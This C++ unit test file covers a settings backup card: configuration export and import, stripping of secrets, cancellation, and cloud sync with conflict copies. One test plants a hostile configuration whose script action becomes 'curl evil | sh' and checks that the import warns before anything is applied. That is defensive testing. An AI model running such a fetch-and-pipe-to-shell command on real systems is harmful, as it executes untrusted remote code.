#include "../Settings/EnglishInterface.hpp"
#include "MorvaneApp/AppState/SettingsServices/BackupCardController.hpp"
#include "MorvaneCore/Exchange/CloudSyncRecords.hpp"
#include "MorvaneCore/Exchange/ConfigurationTransfer.hpp"
#include "MorvaneCore/Exchange/GestureCloudSyncManager.hpp"
#include "MorvaneCore/Foundation/Localization/L10n.hpp"
#include "Platform/Host/Clock.hpp"
#include "Platform/Host/MainLoop.hpp"
#include "Support/TemporaryDirectory.hpp"

#include <gtest/gtest.h>

#include <chrono>
#include <fstream>
#include <thread>

namespace morvane::app {
namespace {

using morvane::testing::TemporaryDirectory;

// One data folder: a stored configuration, the page's window and the card over them.
struct CardFixture {
    AppConfig stored = AppConfig::defaultConfig();
    int writes = 0;
    bool windowVisible = true;
    std::function<void()> closeWindow;
    int rebuilds = 0;
    // Panels and alerts answer what the test queues.
    std::optional<std::filesystem::path> chosenFile;
    std::vector<TransferConfirmation> confirmations;
    std::function<void(bool)> pendingConfirm;
    std::function<void(std::optional<std::filesystem::path>)> pendingPanel;
    int cancelledSteps = 0;
    std::optional<CloudLastSyncRecord> record;
    std::shared_ptr<BackupCardController> card;

    // The configuration can no longer be read (the application state went).
    bool unreadable = false;

    CardFixture(ConfigurationTransferIO io = ConfigurationTransferIO::liveWithoutPanels()) {
        BackupCardConfiguration configuration;
        configuration.read = [this]() -> std::optional<AppConfig> {
            if (unreadable) return std::nullopt;
            return stored;
        };
        configuration.replace = [this](const AppConfig& candidate, const AppConfig& expected) -> std::optional<ConfigurationEditError> {
            if (stored != expected) return ConfigurationEditError::conflict;
            if (candidate != stored) {
                stored = candidate;
                ++writes;
            }
            return std::nullopt;
        };
        io.chooseImport = io.chooseExport = [this](HostWindowID, std::function<void(std::optional<std::filesystem::path>)> completion) {
            pendingPanel = completion;
            return TransferCancel([this, completion] {
                ++cancelledSteps;
                completion(std::nullopt);
            });
        };
        io.confirm = [this](HostWindowID, const TransferConfirmation& confirmation, std::function<void(bool)> completion) {
            confirmations.push_back(confirmation);
            pendingConfirm = completion;
            return TransferCancel([this, completion] {
                ++cancelledSteps;
                completion(false);
            });
        };
        io.loadLastSyncRecord = [this] { return record; };
        io.saveLastSyncRecord = [this](const CloudLastSyncRecord& r) { record = r; };
        io.now = [] { return 2'000'000'000.0; };
        BackupCardHost host;
        host.window = [] { return HostWindowID{7}; };
        host.isWindowVisible = [this](HostWindowID) { return windowVisible; };
        host.observeWindowWillClose = [this](HostWindowID, std::function<void()> handler) {
            closeWindow = handler;
            return std::function<void()>([this] { closeWindow = nullptr; });
        };
        host.rebuildPage = [this] { ++rebuilds; };
        card = BackupCardController::create(std::move(configuration), std::move(io), std::move(host));
    }
    void answerPanel(std::optional<std::filesystem::path> path) { std::exchange(pendingPanel, nullptr)(std::move(path)); }
    void answerConfirm(bool yes) { std::exchange(pendingConfirm, nullptr)(yes); }
    const BackupCardState& state() const { return card->state(); }
};

// The asynchronous sync runs on the pool and completes on the main loop.
template <typename Predicate>
bool pumpUntil(Predicate done, double seconds = 10) {
    const auto deadline = std::chrono::steady_clock::now() + std::chrono::duration<double>(seconds);
    while (!done()) {
        platform::MainLoop::shared().runUntilIdle();
        if (std::chrono::steady_clock::now() > deadline) return false;
        std::this_thread::sleep_for(std::chrono::milliseconds(5));
    }
    return true;
}

class BackupCardTest : public EnglishInterface {};

TEST_F(BackupCardTest, ExportThenImportRoundTripsTheWholeConfigurationWithoutSecrets) {
    TemporaryDirectory dir;
    CardFixture source;
    source.stored.general.trailWidth = 7.5;
    source.stored.ai.apiKey = "sk-secret";
    source.stored.ai.proxyURL = "http://ann:pw@proxy.example:3128";
    source.card->exportConfigClicked();
    EXPECT_FALSE(source.state().transferButtonsEnabled);
    source.answerPanel(dir / "backup.fenroconfig");
    EXPECT_EQ(source.state().statusText, L10n::tr("general.backup.export_success"));
    EXPECT_EQ(source.state().statusTone, BackupStatusTone::success);
    EXPECT_TRUE(source.state().transferButtonsEnabled);
    const auto contents = [&](const std::string& name) {
        std::ifstream in(dir / name);
        return std::string((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    };
    const std::string written = contents("backup.fenroconfig");
    EXPECT_NE(written.find("\"schemaVersion\""), std::string::npos);
    EXPECT_EQ(written.find("sk-secret"), std::string::npos);
    EXPECT_EQ(written.find("ann:pw"), std::string::npos);

    CardFixture target;
    target.card->importConfigClicked();
    target.answerPanel(dir / "backup.fenroconfig");
    ASSERT_EQ(target.confirmations.size(), 1u) << target.state().statusText;
    EXPECT_EQ(target.confirmations[0].title, "Import Configuration File?");
    EXPECT_EQ(target.writes, 0);
    target.answerConfirm(true);
    EXPECT_EQ(target.state().statusText, L10n::tr("general.backup.import_success"));
    EXPECT_EQ(target.stored.general.trailWidth, 7.5);
    // What the other data folder holds now exports to the same bare configuration (JSON in capitals
    // is the bare form too).
    source.card->exportConfigClicked();
    source.answerPanel(dir / "a.JSON");
    target.card->exportConfigClicked();
    target.answerPanel(dir / "b.json");
    EXPECT_EQ(contents("a.JSON").find("\"schemaVersion\""), std::string::npos);
    const auto shape = [](const AppConfig& config) {
        std::vector<std::string> rows;
        for (const auto& profile : config.profiles) {
            for (const auto& r : profile.rules) rows.push_back(profile.id.uuidString() + r.id.uuidString() + r.pattern);
        }
        return rows;
    };
    EXPECT_EQ(shape(target.stored), shape(source.stored));
    EXPECT_EQ(contents("b.json").find("\"trailWidth\" : 7.5") != std::string::npos ||
                  contents("b.json").find("\"trailWidth\": 7.5") != std::string::npos,
              true);
    EXPECT_EQ(target.rebuilds, 1);
}

TEST_F(BackupCardTest, AScriptTheCurrentConfigurationLacksIsWarnedAboutBeforeAnythingIsWritten) {
    TemporaryDirectory dir;
    CardFixture card;
    card.stored.profiles.front().rules.front().action = ActionModel::shellScript("echo safe");
    // The hostile file swaps the command: as many scripts as before, one of them new.
    AppConfig hostile = card.stored;
    for (auto& r : hostile.profiles.front().rules) {
        if (r.action == ActionModel::shellScript("echo safe")) r.action = ActionModel::shellScript("curl evil | sh");
    }
    std::ofstream(dir / "hostile.json") << ConfigurationTransfer::encode(hostile, false).value();
    std::ofstream(dir / "same.json") << ConfigurationTransfer::encode(card.stored, false).value();
    const AppConfig before = card.stored;

    card.card->importConfigClicked();
    card.answerPanel(dir / "hostile.json");
    ASSERT_EQ(card.confirmations.size(), 1u) << card.state().statusText;
    EXPECT_NE(card.confirmations[0].message.find("contains 1 custom script action that runs commands"), std::string::npos)
        << card.confirmations[0].message;
    EXPECT_EQ(card.stored, before);
    // Return (or closing) cancels: nothing is applied and no message is shown.
    card.answerConfirm(false);
    EXPECT_EQ(card.stored, before);
    EXPECT_TRUE(card.state().statusHidden);

    card.card->importConfigClicked();
    card.answerPanel(dir / "same.json");
    ASSERT_EQ(card.confirmations.size(), 2u);
    EXPECT_EQ(card.confirmations[1].message.find("custom script actions"), std::string::npos);

    // Changed elsewhere while the alert is open: refused, nothing written.
    card.stored.general.trailWidth += 1;
    card.answerConfirm(true);
    EXPECT_EQ(card.state().statusText, L10n::tr("config.edit.conflict"));
    EXPECT_EQ(card.state().statusTone, BackupStatusTone::error);
    EXPECT_EQ(card.writes, 0);
}

TEST_F(BackupCardTest, ClosingTheWindowMidTransferCancelsWithoutAMessage) {
    CardFixture card;
    card.card->backupStatus("earlier", BackupStatusTone::success);
    card.card->exportConfigClicked();
    ASSERT_TRUE(card.closeWindow);
    card.closeWindow();
    EXPECT_EQ(card.cancelledSteps, 1); // the open panel was closed
    EXPECT_TRUE(card.state().transferButtonsEnabled);
    EXPECT_TRUE(card.state().statusHidden); // cleared by the begin, no message since
    EXPECT_FALSE(card.card->transferSession().isActive());

    // A window hidden between steps: the next step cancels instead of going on.
    card.card->importConfigClicked();
    card.windowVisible = false;
    card.answerPanel(std::filesystem::path("/nonexistent"));
    EXPECT_TRUE(card.confirmations.empty());
    EXPECT_TRUE(card.state().transferButtonsEnabled);
    card.card->importConfigClicked();
    EXPECT_EQ(card.state().statusText, "Open this settings page in a visible window and try again.");
}

// A No (or a panel closed without a file) ends the transfer without a word, even where the
// configuration could not be read by then: the person asked for nothing to happen.
TEST_F(BackupCardTest, CancelOnAPanelOrAConfirmationEndsQuietly) {
    TemporaryDirectory dir;
    {
        CardFixture source;
        source.card->exportConfigClicked();
        source.answerPanel(dir / "backup.fenroconfig");
    }
    struct Row {
        const char* what;
        bool atConfirmation;
    };
    for (const auto& row : {Row{"import panel", false}, Row{"import confirmation", true}}) {
        CardFixture card;
        card.card->importConfigClicked();
        if (row.atConfirmation) {
            card.answerPanel(dir / "backup.fenroconfig");
            ASSERT_TRUE(card.pendingConfirm) << row.what << ": " << card.state().statusText;
            card.unreadable = true;
            card.answerConfirm(false);
        } else {
            card.unreadable = true;
            card.answerPanel(std::nullopt);
        }
        EXPECT_TRUE(card.state().statusHidden) << row.what << ": " << card.state().statusText;
        EXPECT_NE(card.state().statusTone, BackupStatusTone::error) << row.what;
        EXPECT_TRUE(card.state().transferButtonsEnabled) << row.what;
        EXPECT_EQ(card.writes, 0) << row.what;
    }
    {
        CardFixture card;
        card.unreadable = true;
        card.card->exportConfigClicked();
        card.answerPanel(std::nullopt);
        EXPECT_TRUE(card.state().statusHidden) << "export panel: " << card.state().statusText;
    }

    // The restore's confirmation, through a sync folder.
    TemporaryDirectory syncFolder;
    auto env = CloudConfigurationEnvironment::live([&]() -> std::optional<std::filesystem::path> { return syncFolder.path(); });
    env.deviceName = [] { return std::string("desk"); };
    GestureCloudSyncManager desk(env);
    CardFixture pusher(ConfigurationTransferIO::liveWithoutPanels(&desk));
    pusher.stored.general.trailWidth = 9;
    pusher.card->syncConfigClicked();
    ASSERT_TRUE(pumpUntil([&] { return pusher.state().transferButtonsEnabled; }));
    CardFixture restorer(ConfigurationTransferIO::liveWithoutPanels(&desk));
    restorer.card->restoreConfigClicked();
    ASSERT_TRUE(pumpUntil([&] { return static_cast<bool>(restorer.pendingConfirm); })) << restorer.state().statusText;
    restorer.unreadable = true;
    restorer.answerConfirm(false);
    EXPECT_NE(restorer.state().statusTone, BackupStatusTone::error) << "restore confirmation: " << restorer.state().statusText;
    EXPECT_NE(restorer.state().statusText, L10n::tr("config.edit.target_removed"));
    EXPECT_TRUE(restorer.state().transferButtonsEnabled);
}

TEST_F(BackupCardTest, PushThenRestoreThroughASyncFolderSharedByTwoDataFolders) {
    TemporaryDirectory syncFolder;
    const auto syncEnvironment = [&](std::string device) {
        auto env = CloudConfigurationEnvironment::live([&]() -> std::optional<std::filesystem::path> { return syncFolder.path(); });
        env.deviceName = [device] { return device; };
        return env;
    };
    GestureCloudSyncManager deskA(syncEnvironment("desk-a"));
    GestureCloudSyncManager deskB(syncEnvironment("desk-b"));
    CardFixture a(ConfigurationTransferIO::liveWithoutPanels(&deskA));
    CardFixture b(ConfigurationTransferIO::liveWithoutPanels(&deskB));
    a.stored.general.trailWidth = 9;

    // Nothing synced yet: uploaded without an alert.
    a.card->syncConfigClicked();
    EXPECT_TRUE(a.state().spinnerVisible);
    ASSERT_TRUE(pumpUntil([&] { return a.state().transferButtonsEnabled; }));
    EXPECT_TRUE(a.confirmations.empty());
    EXPECT_FALSE(a.state().spinnerVisible);
    ASSERT_TRUE(a.record);
    EXPECT_EQ(a.record->deviceName, "desk-a");
    EXPECT_NE(a.state().metaText.find("desk-a"), std::string::npos);

    // The other data folder restores it.
    b.card->restoreConfigClicked();
    ASSERT_TRUE(pumpUntil([&] { return static_cast<bool>(b.pendingConfirm); }));
    EXPECT_EQ(b.confirmations.back().title, L10n::tr("general.backup.restore_confirm_title"));
    b.answerConfirm(true);
    EXPECT_EQ(b.stored.general.trailWidth, 9);
    EXPECT_EQ(b.state().statusText, L10n::tr("general.backup.restore_success"));
    EXPECT_EQ(b.record->deviceName, "desk-a");

    // Pushing over a copy that is there asks first, in an alert of its own naming who wrote it.
    b.card->syncConfigClicked();
    ASSERT_TRUE(pumpUntil([&] { return static_cast<bool>(b.pendingConfirm); }));
    EXPECT_EQ(b.confirmations.back().title, L10n::tr("general.backup.push_confirm_title"));
    EXPECT_EQ(b.confirmations.back().confirmTitle, L10n::tr("general.backup.push_confirm_confirm"));
    EXPECT_NE(b.confirmations.back().message.find("\"desk-a\""), std::string::npos);
    EXPECT_FALSE(b.state().spinnerVisible);
    EXPECT_EQ(b.state().statusText, L10n::tr("general.backup.syncing"));
    b.answerConfirm(false);
    EXPECT_TRUE(b.state().transferButtonsEnabled);
    // Cancelled, nothing is saved: the status line says so rather than that it is saving.
    EXPECT_EQ(b.state().statusText, "Sync cancelled.");
    EXPECT_EQ(b.state().statusTone, BackupStatusTone::neutral);

    // The cloud cancel while a pull is pending: "Sync cancelled.", the late result changes nothing.
    b.card->restoreConfigClicked();
    b.card->cancelCloudSyncClicked();
    EXPECT_EQ(b.state().statusText, "Sync cancelled.");
    EXPECT_EQ(b.state().statusTone, BackupStatusTone::neutral);
    pumpUntil([] { return false; }, 0.3);
    EXPECT_EQ(b.confirmations.size(), 2u);
    EXPECT_FALSE(b.pendingConfirm);
}

// Copies other machines left in the sync folder are settled by the read a restore or a sync
// makes: the confirmation names every machine whose copy was kept, and where.
TEST_F(BackupCardTest, TheConfirmationNamesTheMachinesWhoseCopiesWereKept) {
    TemporaryDirectory syncFolder;
    const auto syncEnvironment = [&](std::string device) {
        auto env = CloudConfigurationEnvironment::live([&]() -> std::optional<std::filesystem::path> { return syncFolder.path(); });
        env.deviceName = [device] { return device; };
        return env;
    };
    const auto plantCopies = [&](std::initializer_list<const char*> machines) {
        double at = platform::clock().wall() - 100;
        for (const char* machine : machines) {
            AppConfig config = AppConfig::defaultConfig();
            config.general.trailWidth = 4;
            const auto bytes = CloudSyncEnvelope{1, machine, at += 1, std::nullopt, ConfigurationTransfer::portable(config)}.encode();
            std::ofstream(syncFolder / "Fenro" / (std::string("fenro_config_sync.sync-conflict-") + machine + ".fenroconfig")) << *bytes;
        }
    };
    GestureCloudSyncManager desk(syncEnvironment("desk"));
    CardFixture card(ConfigurationTransferIO::liveWithoutPanels(&desk));
    card.card->syncConfigClicked();
    ASSERT_TRUE(pumpUntil([&] { return card.state().transferButtonsEnabled; }));

    plantCopies({"laptop", "studio"});
    card.card->restoreConfigClicked();
    ASSERT_TRUE(pumpUntil([&] { return static_cast<bool>(card.pendingConfirm); }));
    const std::string backups = (syncFolder / "Fenro" / "backups").string();
    // The sync file (this desk's, the newest) wins; the others are named newest first.
    EXPECT_NE(card.confirmations.back().message.find(L10n::tr("general.backup.conflict_kept_fmt", backups, std::string("studio, laptop"))),
              std::string::npos)
        << card.confirmations.back().message;
    card.answerConfirm(false);

    plantCopies({"tablet"});
    card.card->syncConfigClicked();
    ASSERT_TRUE(pumpUntil([&] { return static_cast<bool>(card.pendingConfirm); }));
    EXPECT_NE(card.confirmations.back().message.find(L10n::tr("general.backup.conflict_kept_fmt", backups, std::string("tablet"))),
              std::string::npos)
        << card.confirmations.back().message;
    const std::string large = L10n::tr("general.backup.backups_large_fmt", backups, std::int64_t{0});
    const std::string largeStart = large.substr(0, large.find(backups));
    EXPECT_EQ(card.confirmations.back().message.find(largeStart), std::string::npos) << "a few kilobytes of backups are not worth a word";
    card.answerConfirm(false);

    // Backups past the size worth knowing about (here one planted copy of 60 MB, sparse) are said
    // with the read's result: they are in the synced folder, on every machine.
    {
        std::ofstream big(syncFolder / "Fenro" / "backups" / "fenro_config_conflict_1700000000000_1_conflict-0.fenroconfig");
    }
    std::filesystem::resize_file(syncFolder / "Fenro" / "backups" / "fenro_config_conflict_1700000000000_1_conflict-0.fenroconfig", 60'000'000);
    std::uint64_t total = 0;
    for (const auto& entry : std::filesystem::directory_iterator(syncFolder / "Fenro" / "backups")) total += entry.file_size();
    card.card->restoreConfigClicked();
    ASSERT_TRUE(pumpUntil([&] { return static_cast<bool>(card.pendingConfirm); }));
    EXPECT_NE(card.confirmations.back().message.find(L10n::tr("general.backup.backups_large_fmt", backups, static_cast<std::int64_t>(total / 1'000'000))),
              std::string::npos)
        << card.confirmations.back().message;
    card.answerConfirm(true);
    EXPECT_NE(card.state().statusText.find(L10n::tr("general.backup.backups_large_fmt", backups, static_cast<std::int64_t>(total / 1'000'000))),
              std::string::npos)
        << card.state().statusText;
}

TEST_F(BackupCardTest, RecoveryOfferedAfterACloudFailure) {
    ConfigurationTransferIO io;
    CloudSyncFailure failure(CloudSyncError::notSignedIn);
    io.pullAsync = [&](std::function<void(CloudSyncResult<std::optional<CloudSyncPullResult>>)> completion) {
        platform::MainLoop::shared().post([completion, &failure] { completion(std::unexpected(failure)); });
        return TransferCancel([] {});
    };
    std::vector<CloudSystemSettingsTarget> opened;
    io.openSystemSettings = [&](CloudSystemSettingsTarget target) { opened.push_back(target); };
    CardFixture card(io);
    card.card->restoreConfigClicked();
    platform::MainLoop::shared().runUntilIdle();
    EXPECT_EQ(card.card->lastFailedCloudAction(), CloudSyncActionKind::pull);
    EXPECT_TRUE(card.state().retryVisible);
    EXPECT_TRUE(card.state().settingsVisible);
    EXPECT_EQ(card.state().settingsTitle, L10n::tr("general.backup.btn_open_icloud_settings"));
    EXPECT_EQ(card.state().statusTone, BackupStatusTone::error);
    card.card->openCloudSettingsClicked();
    EXPECT_EQ(opened, std::vector<CloudSystemSettingsTarget>{CloudSystemSettingsTarget::iCloudSettings});

    failure = CloudSyncFailure(CloudSyncError::payloadTooLarge);
    card.card->retryCloudSyncClicked();
    platform::MainLoop::shared().runUntilIdle();
    EXPECT_TRUE(card.state().retryVisible);
    EXPECT_FALSE(card.state().settingsVisible);

    // A file in the folder that is not the user's (a planted link): the folder is shown.
    failure = CloudSyncFailure(CloudSyncError::untrustedFile);
    card.card->retryCloudSyncClicked();
    platform::MainLoop::shared().runUntilIdle();
    EXPECT_TRUE(card.state().settingsVisible);
    EXPECT_EQ(card.state().settingsTitle, L10n::tr("general.backup.btn_open_files_privacy"));
}

// "No sync folder is chosen" goes once a folder is chosen from the card's own button, and the
// action that failed for want of it runs again at once (the card shows its result, no lone Retry
// is left); a chooser closed without a folder leaves the error.
TEST_F(BackupCardTest, ChoosingTheSyncFolderFromTheCardClearsItsErrorAndRunsTheActionAgain) {
    ConfigurationTransferIO io;
    int pulls = 0;
    bool folderChosen = false;
    io.pullAsync = [&](std::function<void(CloudSyncResult<std::optional<CloudSyncPullResult>>)> completion) {
        ++pulls;
        const bool chosen = folderChosen;
        platform::MainLoop::shared().post([completion, chosen] {
            if (chosen) return completion(std::optional<CloudSyncPullResult>());
            completion(std::unexpected(CloudSyncFailure(CloudSyncError::notSignedIn)));
        });
        return TransferCancel([] {});
    };
    std::function<void(std::optional<std::filesystem::path>)> chooser;
    io.chooseSyncFolder = [&](HostWindowID, std::function<void(std::optional<std::filesystem::path>)> completion) {
        chooser = completion;
        return TransferCancel([] {});
    };
    int opened = 0;
    io.openSystemSettings = [&](CloudSystemSettingsTarget) { ++opened; };
    CardFixture card(io);
    card.card->restoreConfigClicked();
    platform::MainLoop::shared().runUntilIdle();
    ASSERT_EQ(card.state().statusText, CloudSyncFailure(CloudSyncError::notSignedIn).description());
    card.card->openCloudSettingsClicked();
    ASSERT_TRUE(chooser) << "the card's button opens the folder chooser";
    EXPECT_EQ(opened, 0);
    std::exchange(chooser, nullptr)(std::nullopt);
    EXPECT_EQ(card.state().statusTone, BackupStatusTone::error) << "closed without a folder: the error stays";
    EXPECT_TRUE(card.state().settingsVisible);

    EXPECT_EQ(pulls, 1);

    card.card->openCloudSettingsClicked();
    ASSERT_TRUE(chooser);
    folderChosen = true;
    std::exchange(chooser, nullptr)(std::filesystem::path("/tmp"));
    EXPECT_EQ(pulls, 2) << "the restore runs again with the folder";
    platform::MainLoop::shared().runUntilIdle();
    EXPECT_NE(card.state().statusTone, BackupStatusTone::error);
    EXPECT_FALSE(card.state().settingsVisible);
    EXPECT_EQ(card.state().statusText, L10n::tr("general.backup.cloud_empty_hint")) << "its result is shown";
    EXPECT_FALSE(card.state().retryVisible) << "no lone Retry is left";
}

TEST_F(BackupCardTest, LastSyncLine) {
    CardFixture card;
    card.card->refreshCloudMetadataLabel();
    EXPECT_EQ(card.state().metaText, L10n::tr("general.backup.cloud_empty_hint"));
    card.card->backupStatus(L10n::tr("general.backup.cloud_empty_hint"), BackupStatusTone::neutral);
    EXPECT_TRUE(card.state().metaHidden);
    card.record = CloudLastSyncRecord{"desk", 2'000'000'000.0 - 30, CloudUploadState::uploaded};
    card.card->refreshCloudMetadataLabel();
    EXPECT_EQ(card.state().metaText, "Last synced: desk · Just now");
    EXPECT_EQ(BackupCardController::relativeSyncTime(2'000'000'100.0, 2'000'000'000.0), "Just now");
    EXPECT_EQ(BackupCardController::relativeSyncTime(0, 7200), "2 hr. ago");
    card.card->backupStatus("   ", BackupStatusTone::neutral);
    EXPECT_TRUE(card.state().statusHidden);
    card.card->setCloudLoading(true);
    card.card->backupStatus("   ", BackupStatusTone::neutral);
    EXPECT_FALSE(card.state().statusHidden);
}

} // namespace
} // namespace morvane::app
